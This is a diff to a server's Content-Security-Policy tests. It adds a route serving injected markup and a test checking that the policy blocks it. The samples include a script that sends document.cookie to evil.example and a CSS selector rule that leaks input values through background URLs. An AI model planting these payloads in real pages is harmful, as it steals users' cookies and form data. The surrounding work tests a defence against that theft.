@@ -12,6 +12,8 @@ import { buildApp } from './app.ts';
 const tmp = mkdtempSync(join(tmpdir(), 'pacteo-policy-'));
 const clientDir = join(tmp, 'dist');
 const FIRST_LINES = 'window.__first = 1;';
+const SLIPPED = "fetch('https://evil.example/?' + document.cookie)";
+const SLIPPED_STYLE = 'input[value^="1"] { background: url(https://evil.example/1) }';
 let app: FastifyInstance;
 let article: number;
 
@@ -19,6 +21,11 @@ beforeAll(async () => {
   mkdirSync(clientDir, { recursive: true });
   writeFileSync(join(clientDir, 'index.html'), `<!doctype html><html><head><script>${FIRST_LINES}</script><title>phone</title></head><body></body></html>`);
   app = await buildApp({ dataDir: join(tmp, 'data'), clientDir });
+  // A page into which markup got some other way than the page's own code: what an
+  // escaping slip in a page would send.
+  app.get('/slipped', (_req, reply) =>
+    reply.type('text/html; charset=utf-8').send(`<!doctype html><html><head><style>${SLIPPED_STYLE}</style></head><body><script>${SLIPPED}</script></body></html>`),
+  );
   article = app.db.prepare('SELECT id FROM lib_articles ORDER BY id LIMIT 1').pluck().get() as number;
 });
 afterAll(async () => {
@@ -50,6 +57,16 @@ describe("the server's own pages", () => {
       // Nothing else: no inline code a hash did not name, no other origin.
       expect(allowed.filter((s) => !inline.includes(s))).toEqual(inline.length ? [] : ["'none'"]);
     }
+  });
+});
+
+describe('markup that got into a page', () => {
+  it('runs nothing: only the inline code the pages themselves carry is named by its hash', async () => {
+    const r = await app.inject('/slipped');
+    const d = directives(String(r.headers['content-security-policy']));
+    expect(d.get('script-src')).toEqual(["'none'"]);
+    expect(d.get('style-src')).toEqual(["'none'"]);
+    expect(d.get('frame-ancestors')).toEqual(["'self'"]);
   });
 });
 
